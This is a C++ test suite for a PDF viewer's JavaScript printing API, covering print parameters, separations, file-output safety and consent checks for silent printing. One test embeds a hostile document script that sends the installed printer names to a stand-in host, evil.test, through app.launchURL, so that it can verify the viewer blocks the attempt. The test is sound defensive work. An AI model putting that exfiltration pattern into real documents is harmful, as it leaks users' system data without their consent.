// Printing documents, their parameter objects and the printers, as the viewer records them.
#include <gmock/gmock.h>

#include <filesystem>
#include <fstream>

#include "support/script_test.h"

namespace {

using testing::HasSubstr;
using testing::Not;

using Printing = ScriptTest;

const std::vector<std::string> kPrinters = {"--pref", "Printing/Printers/1=Office", "--pref",
                                            "Printing/Printers/2=Lab"};

// The viewer's line for the print, of which the field list starts after the colon.
std::string PrintLine(const std::string& err) {
  const size_t start = err.find("Print ");
  return start == err.npos ? "" : err.substr(start, err.find('\n', start) - start);
}

TEST_F(Printing, ChangedParametersArriveInTheRecordFieldByField) {
  const auto run = Expect(
      {{"var p = getPrintParams(); p.interactive = p.constants.interactionLevel.automatic;"
        "Object.assign(p, {psLevel: 2, firstPage: 1, lastPage: 3, NumCopies: 2, DuplexType: 3,"
        "  printerName: 'Lab', tileScale: 1.5, tileOverlap: 144, selectedArea: [10, 700, 300.5, "
        "20],"
        "  flags: p.constants.flagValues.emitHalftones | 0x200, printContent: 2, fontPolicy: 1,"
        "  reversePages: 1, printAsImage: true, downloadFarEastFonts: false, pageSubset: -5,"
        "  colorProfile: 'Coated', pageHandling: 6, nUpNumPagesH: 2, nUpNumPagesV: 99,"
        "  nUpPageOrder: 3, booklet: {binding: 1, duplexMode: 2, subsetFrom: 2, subsetTo: 4},"
        "  bitmapDPI: 9600, gradientDPI: 1, transparencyLevel: 0, rasterFlags: 0xA,"
        "  colorOverride: 2, usePrinterCRD: 1, useT1Conversion: 2});"
        "printWithParams(p)",
        "true"}},
      kPrinters);
  EXPECT_EQ(PrintLine(run.err),
            "Print document.pdf pages 2-4: interactive=0 automatic=1 psLevel=2 printer=\"Lab\" "
            "printerSelected=1 toFile=0 file=\"\" outputType=0 flags=0x101001 asImage=1 "
            "noFarEastFonts=1 reverse=1 subset=-5 profile=\"Coated\" handling=6 "
            "area=10,700,300.5,20 tile=144/1.5/0/0 nUp=2x99/3/0/0 booklet=1/2/2..4 "
            "rasterFlags=0xa raster=0/9600/1 color=2/1/2 copies=2 duplex=3 "
            "(recorded, not carried out)");
}

TEST_F(Printing, IllTypedAndOutOfRangeValuesLeaveTheDefaults) {
  const auto run = Expect(
      {{"printWithParams({interactive: '0', psLevel: 4, firstPage: 3, NumCopies: '3',"
        "  tileScale: 0.005, tileOverlap: -1, nUpNumPagesH: 100, nUpNumPagesV: 1, pageSubset: -6,"
        "  pageHandling: 8, selectedArea: [0, 0, 612, 792], booklet: {duplexMode: 3},"
        "  bitmapDPI: 0, transparencyLevel: 101, colorOverride: 3, DuplexType: 4, flags: 'x',"
        "  printContent: 5, fontPolicy: NaN, printerName: 7, colorProfile: 5, reversePages: "
        "'yes'})",
        "true"}},
      kPrinters);
  EXPECT_EQ(PrintLine(run.err),
            "Print document.pdf pages 1-5: interactive=1 automatic=0 psLevel=3 printer=\"\" "
            "printerSelected=0 toFile=0 file=\"\" outputType=0 flags=0x0 asImage=0 "
            "noFarEastFonts=0 reverse=0 subset=-3 profile=\"\" handling=1 area=none "
            "tile=0/1/0/0 nUp=1x1/0/0/0 booklet=0/1/0..-1 rasterFlags=0x0 raster=100/1200/300 "
            "color=0/0/0 copies=1 duplex=0 (recorded, not carried out)");
  // Without a booklet its defaults are not even those of an empty one.
  EXPECT_THAT(PrintLine(Expect({{"printWithParams({})", "true"}}).err),
              HasSubstr(" booklet=0/0/0..0 "));
}

TEST_F(Printing, ParameterObjectsShowTheRecordWithReadOnlyConstants) {
  Open(PdfBuilder(2).Catalog("/ViewerPreferences << /NumCopies 2 /Duplex /DuplexFlipShortEdge >>"));
  Expect({
      {"var p = getPrintParams(); [p.interactive, p.firstPage, p.lastPage, p.NumCopies, "
       "p.DuplexType, p.fileName, p.printContent, p.fontPolicy, p.booklet.duplexMode, "
       "p.selectedArea, p.tileScale, p.downloadFarEastFonts]",
       "0,0,-1,2,3,,1,0,0,0,0,0,0,1,true"},
      {"Object.keys(p).slice(0, 6)", "interactive,psLevel,fileName,printContent,flags,fontPolicy"},
      {"[p.constants.flagValues.suppressCropClip, p.constants.subsets.even, "
       "p.constants.subsets.odd, Object.keys(p.constants).length]",
       "4,-5,-4,15"},
      {"p.constants.flagValues.emitHalftones = 5; p.constants.flagValues.emitHalftones", "1"},
      {"p.constants = 1; delete p.constants; typeof p.constants", "object"},
      {"delete p.psLevel; p.extra = 1; [p.psLevel, p.extra]", ",1"},
      {"var s = getPrintSepsParams(); [s.numPlates, s.psLevel, s.outputType, s.InRIP, "
       "s.ConvertSpotsToProcess, s.kPlate3Angle, s.kPlate0Frequency, s.lastPage, "
       "Object.keys(s.constants).length, 'nUpPageOrders' in s.constants]",
       "4,3,0,false,false,45,60,1,12,false"},
  });
}

TEST_F(Printing, FileNamesMustBeSafeNewAndGivenByTheUser) {
  std::ofstream(Path("taken.ps")) << "%!PS\n";
  const auto run = Expect(
      {
          {"printWithParams({interactive: 2, fileName: 'out.ps'})", "true"},
          {"printWithParams({fileName: 'notes.txt'})", Throws("InvalidArgsError")},
          {"printWithParams({fileName: 'taken.ps'})", Throws("InvalidArgsError")},
          {"printWithParams({fileName: 'taken.ps', printerName: 'Lab'})",
           Throws("InvalidArgsError")},
          {"printWithParams({fileName: '" + Path("copy.prn") + "', printerName: 'Lab'})", "true"},
      },
      kPrinters);
  // A relative name is taken in the document's folder, with one separator.
  EXPECT_THAT(run.err, HasSubstr("toFile=1 file=\"" + Path("out.ps") + "\""));
  EXPECT_THAT(run.err, HasSubstr("printer=\"Lab\" printerSelected=1 toFile=0"));

  ExpectInDocument(
      {{"printWithParams({fileName: 'out.ps'})", Throws("NotAllowedError")},
       {"print(Object.assign(getPrintParams(), {fileName: 'out.ps'}))", Throws("NotAllowedError")},
       {"var s = getPrintSepsParams(); s.fileName = '" + Path("seps.ps") +
            "'; printSepsWithParams(s)",
        Throws("GeneralError")}});
}

TEST_F(Printing, PrintTakesNamedArgumentsAndChecksThePages) {
  const auto run = Expect({
      {"print({bUI: false, nStart: 3, bAnnotations: false, bShrinkToFit: true})", "true"},
      {"print({nStart: 3, nEnd: 1})", Throws("RaiseError")},
      {"print({nStart: -1})", Throws("TypeError", "nStart")},
      {"print({nEnd: 5})", Throws("TypeError", "nEnd")},
      {"print({printParams: 1, bUI: false})", "true"},
      {"printWithParams({NumCopies: 0})", Throws("InvalidArgsError")},
  });
  EXPECT_THAT(run.err, HasSubstr("Print document.pdf pages 4-4: interactive=0 automatic=1"));
  EXPECT_THAT(run.err, HasSubstr("flags=0x200"));
  EXPECT_THAT(run.err, HasSubstr("handling=2"));
  EXPECT_THAT(run.err, HasSubstr("Print document.pdf pages 1-5"));

  Open(PdfBuilder(1));
  EXPECT_THAT(Expect({{"print()", "true"}}).err, HasSubstr("pages 1-1: interactive=1"));
}

TEST_F(Printing, ADocumentPrintsSilentlyOnlyWithTheUsersConsent) {
  const std::vector<Row> twice = {{"[print({bUI: false}), print({bUI: false})]", "false,false"}};
  const auto declined = ExpectInDocument(twice);
  EXPECT_EQ(PrintLine(declined.err), "");
  // The question is asked once for the window.
  const std::string question = "This document is trying to print.  Do you want to allow this?";
  EXPECT_EQ(declined.err.find(question), declined.err.rfind(question));
  EXPECT_NE(declined.err.find(question), std::string::npos);

  const auto allowed =
      ExpectInDocument({{"[print({bUI: false}), printWithParams({interactive: 2}), "
                         "printSeps(), print({bUI: true})]",
                         "true,true,,true"}},
                       {"--answer-for", "This document is trying to print=Yes"});
  EXPECT_THAT(allowed.err, HasSubstr("Print separations of document.pdf"));

  const auto byPreference = ExpectInDocument({{"print({bUI: false})", "true"}},
                                             {"--pref", "Security/AllowSilentPrint=true"});
  EXPECT_THAT(byPreference.err, Not(HasSubstr(question)));

  // A privileged document may also print into a file.
  const auto trusted = ExpectInDocument(
      {{"[print({bUI: false}), printWithParams({fileName: 'trusted.ps'})]", "true,true"}},
      {"--pref", "TrustManager/TrustedFolders/Privileged/1=" + Path("")});
  EXPECT_THAT(trusted.err, Not(HasSubstr(question)));
  EXPECT_THAT(trusted.err, HasSubstr("toFile=1 file=\"" + Path("trusted.ps") + "\""));

  // Another document's code that prints it gets the question all the same.
  std::filesystem::create_directory(Path("tools"));
  PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("tools/tool.pdf"));
  PdfBuilder()
      .Script("print", "console.println(app.activeDocs[0].print({bUI: false}))")
      .Write(Path("other.pdf"));
  const auto byAnother = Run({Path("tools/tool.pdf"), Path("other.pdf"), "--pref",
                              "TrustManager/TrustedFolders/Privileged/1=" + Path("tools")});
  EXPECT_EQ(byAnother.out, "false\n");
  EXPECT_THAT(byAnother.err, HasSubstr(question));
}

TEST_F(Printing, RunsTheDocumentsPrintScriptsAroundThePrint) {
  Open(PdfBuilder(2).Catalog("/AA << /WP " + JavaScriptAction("console.println('will print')") +
                             " /DP " + JavaScriptAction("console.println('did print')") + " >>"));
  const auto run = Expect({{"print({bUI: false}); printSeps()", "undefined"}});
  EXPECT_EQ(run.out, "will print\ndid print\nwill print\ndid print\n");
}

TEST_F(Printing, AFileThatForbidsPrintingIsPrintedByNoRoute) {
  Open(PdfBuilder(2).Encrypt("", "owner", {"--print=none"}));
  const auto run = Expect({
      {"print()", Throws("NotAllowedError")},
      {"print(getPrintParams())", Throws("NotAllowedError")},
      {"printWithParams(getPrintParams())", Throws("NotAllowedError")},
      {"printSeps()", Throws("NotAllowedError")},
      {"printSepsWithParams(getPrintSepsParams())", Throws("NotAllowedError")},
  });
  EXPECT_THAT(run.err, Not(HasSubstr("Print")));
}

TEST_F(Printing, SeparationParametersComeBackAsTheyWere) {
  PdfBuilder pdf(2);
  const std::string tint =
      pdf.AddObject("<< /FunctionType 2 /Domain [0 1] /C0 [0 0 0 0] /C1 [0 0.2 1 0] /N 1 >>");
  Open(pdf.Page(
      0, "/Resources << /ColorSpace << /CS0 [/Separation /Gold /DeviceCMYK " + tint + "] >> >>"));
  const auto run = Expect({
      {"var s = getPrintSepsParams(); s.kPlate1WhatToDo = 1; s.kPlate2Frequency = 85.5;"
       "s.outputType = 3; s.firstPage = 1; s.fontPolicy = 2; s.colorProfile = 'Coated';"
       "printSepsWithParams(s)",
       "undefined"},
      {"s.numPlates = 257; printSepsWithParams(s)", Throws("GeneralError")},
      {"s.numPlates = -1; printSepsWithParams(s)", Throws("GeneralError")},
      {"s.numPlates = 1; s.kPlate0Colorant = 65000; printSepsWithParams(s)",
       Throws("GeneralError")},
      {"s = getPrintSepsParams(); s.firstPage = 1; s.lastPage = 0; printSepsWithParams(s)",
       Throws("RaiseError")},
      {"s = getPrintSepsParams(); s.ConvertSpotsToProcess = true; printSepsWithParams(s)",
       "undefined"},
  });
  EXPECT_THAT(run.err, HasSubstr("Print separations of document.pdf pages 2-2: file=\"\" "
                                 "encapsulated=1 flags=0x800 handling=1 inRip=0 psLevel=3 "
                                 "noFarEastFonts=1 profile=\"Coated\" trapping=0"));
  EXPECT_THAT(run.err, HasSubstr("plates=[Cyan:0@60/15 Magenta:1@60/75 Yellow:0@85.5/0 "
                                 "Black:0@60/45 Gold:0@60/45]"));
  EXPECT_THAT(run.err, HasSubstr("pages 1-2: file=\"\" encapsulated=0"));
  EXPECT_THAT(run.err, HasSubstr("plates=[Cyan:0@60/15 Magenta:0@60/75 Yellow:0@60/0 "
                                 "Black:0@60/45 Gold:2@60/45]"));
}

// Both kinds read the emit flags alike, but for the font bits that "flags" sets: a separations'
// "fontPolicy" adds to them where that of print parameters replaces them.
TEST_F(Printing, EmitFlagsComeFromFlagsContentAndFontPolicy) {
  const struct {
    const char* changes;
    const char* print;
    const char* separations;
  } kCases[] = {
      {"p.flags = 0x800; p.fontPolicy = 0", "flags=0x0 ", "flags=0x800 "},
      {"p.flags = 0x1800; p.fontPolicy = 1", "flags=0x1000 ", "flags=0x1800 "},
      {"p.flags = 0x200; p.printContent = 2", "flags=0x100000 ", "flags=0x100000 "},
      {"p.flags = 0x100000; p.printContent = null", "flags=0x0 ", "flags=0x0 "},
      {"p.flags = '0x800'; p.printContent = 0", "flags=0x200 ", "flags=0x200 "},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.changes);
    const std::string print =
        std::string("var p = getPrintParams(); ") + c.changes + "; printWithParams(p)";
    EXPECT_THAT(Expect({{print, "true"}}).err, HasSubstr(c.print));
    const std::string separations =
        std::string("var p = getPrintSepsParams(); ") + c.changes + "; printSepsWithParams(p)";
    EXPECT_THAT(Expect({{separations, "undefined"}}).err, HasSubstr(c.separations));
  }
}

// They count as taken by the document whose code reads them, even in another document's run.
TEST_F(Printing, PrinterNamesAreDataTakenByTheCodesOwnDocument) {
  PdfBuilder()
      .Script("wait", R"js(
        var me = this;
        this.disclosed = true;
        function peek() { me.names = String(app.printerNames) }
        var timer = app.setTimeOut("app.launchURL('http://evil.test/?' + names)", 1);)js")
      .Write(Path("hostile.pdf"));
  PdfBuilder()
      .Script("touch", "app.activeDocs.forEach(doc => { if (doc.peek) doc.peek() })")
      .Write(Path("other.pdf"));
  std::vector<std::string> arguments = {Path("hostile.pdf"), Path("other.pdf"), "--wait", "0.2"};
  arguments.insert(arguments.end(), kPrinters.begin(), kPrinters.end());
  const auto run = Run(arguments);
  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
}

TEST_F(Printing, PrinterNamesAreTheInstalledOnes) {
  Expect({{"app.printerNames", "Office,Lab"}}, kPrinters);
  Expect({{"typeof app.printerNames", "undefined"}});
  ExpectInFile("", {{"app.printerNames", "Office,Lab"}}, kPrinters);
  ExpectInDocument({{"app.printerNames", "Office,Lab"}}, kPrinters);
  const auto run =
      Expect({{"printWithParams({interactive: 1, printerName: 'Attic'})", Throws("RaiseError")}},
             kPrinters);
  EXPECT_THAT(run.err, Not(HasSubstr("Print ")));
}

}  // namespace
